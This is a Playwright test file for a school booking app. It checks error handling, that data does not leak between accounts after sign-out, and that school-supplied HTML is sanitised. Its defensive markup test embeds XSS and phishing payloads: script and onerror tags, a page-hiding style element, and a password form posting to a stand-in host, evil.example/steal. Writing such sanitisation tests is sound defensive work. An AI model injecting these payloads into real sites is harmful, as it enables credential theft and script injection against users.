// No failure silent or told as a success, no client's data shown to another, no school markup
// that phishes. Answers are bent in the browser (page.route) where a proxy or a network would.
import { test, expect, type Page, type Route } from '@playwright/test';
import { demoLogins, freshSchool, seedIds, type School } from './support/server';
import { buttonNamed, menuEntry, openMenu, signIn, visible } from './support/ui';
import { classScreen, expectNotice, notice, openClass } from './support/classes';
import { openFilter, openSchedule, shownRows } from './support/schedule';

const X = seedIds.classes;
const ACTION_FAILED = 'Не удалось выполнить действие. Проверьте подключение к интернету и попробуйте еще раз';
let school: School;

test.beforeEach(async ({ context }) => {
  school = await freshSchool(context);
});

const methodOf = (route: Route): string => new URLSearchParams(route.request().postData() ?? '').get('method') ?? '';

/** Routes the calls of one server method through `handle`; the others go on unchanged. */
async function onMethod(page: Page, method: string, handle: (route: Route) => Promise<void>): Promise<void> {
  await page.route('**/rest.php', (route) => (methodOf(route) === method ? handle(route) : route.fallback()));
}

/** The server's answer to the method, changed by `change` before the app sees it. */
function bend(page: Page, method: string, change: (data: unknown) => unknown): Promise<void> {
  return onMethod(page, method, async (route) => {
    const response = await route.fetch();
    // status and body only: the server's headers would claim a compression the new body lacks
    await route.fulfill({ status: response.status(), json: change(await response.json()) });
  });
}

test.describe('the previous client\'s figures after a sign-out', () => {
  for (const parentReview of ['failing', 'slow'] as const) {
    test(`the parent never sees the student's figures (parent's review ${parentReview}) @ios`, async ({ page }) => {
      await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
      const dash = visible(page, 'dash-screen');
      await expect(dash.locator('[data-tile="balance"] ion-badge')).toHaveText('3500');
      const studentRows = await dash.locator('.dash-abonement-name').allTextContents();
      expect(studentRows.length).toBeGreaterThan(0);
      await expect(dash.locator('.dash-card')).toBeVisible();

      await openMenu(page);
      await menuEntry(page, 'signOut').click();
      await expect(visible(page, 'login-screen')).toBeVisible();

      let release = () => undefined as void;
      if (parentReview === 'failing') await school.fail('review', 500);
      else {
        const held = new Promise<void>((resolve) => (release = resolve));
        await onMethod(page, 'review', async (route) => {
          await held;
          await route.continue();
        });
      }
      await signIn(page, demoLogins.parent.login, demoLogins.parent.password);
      const parentDash = visible(page, 'dash-screen');
      await expect(parentDash.locator('[data-tile="balance"] ion-badge')).toHaveText('');
      await expect(parentDash.locator('.dash-abonement')).toHaveCount(0);
      await expect(parentDash.locator('.dash-abonements .kabinet-empty-line')).toHaveText('―');
      await expect(parentDash.locator('.dash-card')).toHaveCount(0);
      if (parentReview === 'slow') {
        release();
        await expect(parentDash.locator('[data-tile="balance"] ion-badge')).not.toHaveText('');
      }
      await expect(parentDash.locator('[data-tile="balance"] ion-badge')).not.toHaveText('3500');
      for (const row of studentRows) await expect(parentDash.getByText(row, { exact: true })).toHaveCount(0);
    });
  }
});

test.describe('class actions that fail', () => {
  test('a 200 answer with an HTML body is no registration: no success notice, the screen unchanged @ios', async ({ page }) => {
    await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
    await onMethod(page, 'registration_to_class', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<html><body><h1>Вход в сеть</h1></body></html>' }),
    );
    const screen = await openClass(page, X.freePlaces);
    await buttonNamed(screen, 'Записаться на занятие').click();
    await expectNotice(page, ACTION_FAILED);
    await expect(buttonNamed(screen, 'Записаться на занятие')).toBeVisible();
    await expect(buttonNamed(screen, 'Отказаться от посещения')).toHaveCount(0);
    expect(await school.requestsOf('registration_to_class')).toEqual([]);
  });

  test('a connection reset after the server registered: the notice, then the screen as the server holds it', async ({ page }) => {
    await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
    await onMethod(page, 'registration_to_class', async (route) => {
      await route.fetch();
      await route.abort('connectionreset');
    });
    const screen = await openClass(page, X.freePlaces);
    await buttonNamed(screen, 'Записаться на занятие').click();
    await expect(notice(page)).toHaveText(ACTION_FAILED);
    await expect(buttonNamed(screen, 'Отказаться от посещения')).toBeVisible();
    await expect(screen.locator('.registration-status')).toHaveText('Ваш статус записи: Записан.');
    await expect(buttonNamed(screen, 'Записаться на занятие')).toHaveCount(0);
    expect((await school.requestsOf('registration_to_class')).map((r) => r.status)).toEqual([200]);
  });
});

test('a failed class load says so and offers to try again; the retry shows the class @ios', async ({ page }) => {
  await school.fail('get_class', 500);
  await page.goto(`./#/menu/class/${X.freePlaces}`);
  const screen = classScreen(page, X.freePlaces);
  await expect(screen.locator('.load-failed-text')).toHaveText('Не удалось загрузить данные');
  await expect(screen.locator('.info-box')).toHaveCount(0);
  await buttonNamed(screen, 'Повторить').click();
  await expect(screen.locator('.info-box')).toBeVisible();
  await expect(screen.locator('.load-failed')).toHaveCount(0);
});

test('null elements in a schedule and in a filter list are skipped, the rest shows', async ({ page }) => {
  let classes = 0;
  await bend(page, 'list_classes', (data) => {
    classes = Math.max(classes, (data as unknown[]).length);
    return [null, ...(data as unknown[]), null];
  });
  await bend(page, 'list_subjects', (data) => [null, ...(data as unknown[])]);
  await openSchedule(page);
  expect(classes).toBeGreaterThan(0);
  await expect(shownRows(page).first()).toBeVisible();
  const filter = await openFilter(page);
  await expect(filter.locator('ion-checkbox').first()).toBeVisible();
});

// Markup of every kind the school writes, with a password form, a full-screen overlay, a style
// element and scripts; every place that renders school markup must show it without any of them.
const VECTOR = [
  '<b class="probe-shown">Школьный текст</b>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="phish-password"><select name="phish-select"><option>1</option></select><textarea name="phish-text"></textarea><button type="submit">Войти</button></form>',
  '<div class="probe-overlay" style="position: fixed; inset: 0; z-index: 99999; background: #fff">Войдите заново</div>',
  '<p class="probe-sticky" style="POSITION:Sticky !important; top: 0">липкий</p>',
  '<style>ion-app { display: none !important }</style>',
  '<img src="x" onerror="window.__xss = 1"><script>window.__xss = 1</script><svg><style>ion-app{visibility:hidden}</style></svg>',
].join('');

const withVector = (record: unknown, ...keys: string[]): unknown => ({ ...(record as object), ...Object.fromEntries(keys.map((k) => [k, VECTOR])) });
const first = (list: unknown, ...keys: string[]): unknown => (list as unknown[]).map((item, i) => (i === 0 ? withVector(item, ...keys) : item));

interface MarkupPlace {
  name: string;
  signedIn: boolean;
  method: string;
  change(data: unknown): unknown;
  address: string;
  screen: string;
}

const PLACES: MarkupPlace[] = [
  { name: 'dashboard news and subscription names', signedIn: true, method: 'review', address: './#/menu/dash', screen: 'dash-screen',
    change: (d) => ({ ...(d as object), news: first((d as { news: unknown }).news, 'name'), abonements: (d as { abonements: unknown[] }).abonements.map((a) => withVector(a, 'template_name')) }) },
  { name: 'schedule class names', signedIn: false, method: 'list_classes', address: './#/menu/class-tabs/scheduler', screen: 'scheduler-screen', change: (d) => (d as unknown[]).map((c) => withVector(c, 'name')) },
  { name: 'class screen name, rating and notice', signedIn: true, method: 'get_class', address: `./#/menu/class/${X.attended}`, screen: 'class-screen', change: (d) => withVector(d, 'name', 'rating_translated', 'notice_app') },
  { name: 'my classes names', signedIn: true, method: 'list_my_classes', address: './#/menu/class-tabs/myclasses', screen: 'my-classes-screen', change: (d) => first(d, 'name') },
  { name: 'progress names and marks', signedIn: true, method: 'list_my_progress', address: './#/menu/progress', screen: 'progress-screen', change: (d) => ({ ...(d as object), list: first((d as { list: unknown }).list, 'name', 'rating_translated') }) },
  { name: 'homework list', signedIn: true, method: 'list_my_homework', address: './#/menu/homework', screen: 'homework-list-screen', change: (d) => ({ ...(d as object), list: first((d as { list: unknown }).list, 'name', 'homework') }) },
  { name: 'contacts page', signedIn: false, method: 'get_contact_info', address: './#/menu/contact-info', screen: 'contacts-screen', change: (d) => withVector(d, 'info') },
  { name: 'teacher description', signedIn: false, method: 'get_employee', address: `./#/menu/employee/${seedIds.employees.sokolova}`, screen: 'employee-screen', change: (d) => withVector(d, 'info_for_students') },
  { name: 'subject description', signedIn: false, method: 'get_subject', address: `./#/menu/subject/${seedIds.subjects.english}`, screen: 'subject-screen', change: (d) => withVector(d, 'info_for_contacts') },
  { name: 'sign-up consent text', signedIn: false, method: 'get_registration_settings', address: './#/signup', screen: 'signup-screen', change: (d) => withVector(d, 'personal_data') },
];

test.describe('school markup that phishes', () => {
  for (const place of PLACES) {
    test(`${place.name}: no form, no fixed overlay, no style element, no script`, async ({ page }) => {
      if (place.signedIn) await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
      await bend(page, place.method, place.change);
      await page.goto(place.address);
      // a fresh start, so that the screen asks for its data under the bent answer
      await page.reload();
      const screen = visible(page, place.screen);
      await expect(screen.locator('.probe-shown').first()).toBeVisible();
      const found = await page.evaluate(() => {
        const positions = [...document.querySelectorAll('.probe-overlay, .probe-sticky')].map((el) => getComputedStyle(el).position);
        return {
          controls: document.querySelectorAll('form[action*="evil.example"], [name^="phish-"]').length,
          detached: positions.filter((p) => p === 'fixed' || p === 'sticky').length,
          appShown: getComputedStyle(document.querySelector('ion-app') as Element).display !== 'none' && getComputedStyle(document.querySelector('ion-app') as Element).visibility !== 'hidden',
          styleElements: [...document.querySelectorAll('style')].filter((s) => /ion-app\s*\{\s*(display|visibility)/.test(s.textContent ?? '')).length,
          handlers: document.querySelectorAll('[onerror]').length,
          executed: (window as { __xss?: number }).__xss ?? 0,
        };
      });
      expect(found).toEqual({ controls: 0, detached: 0, appShown: true, styleElements: 0, handlers: 0, executed: 0 });
    });
  }
});
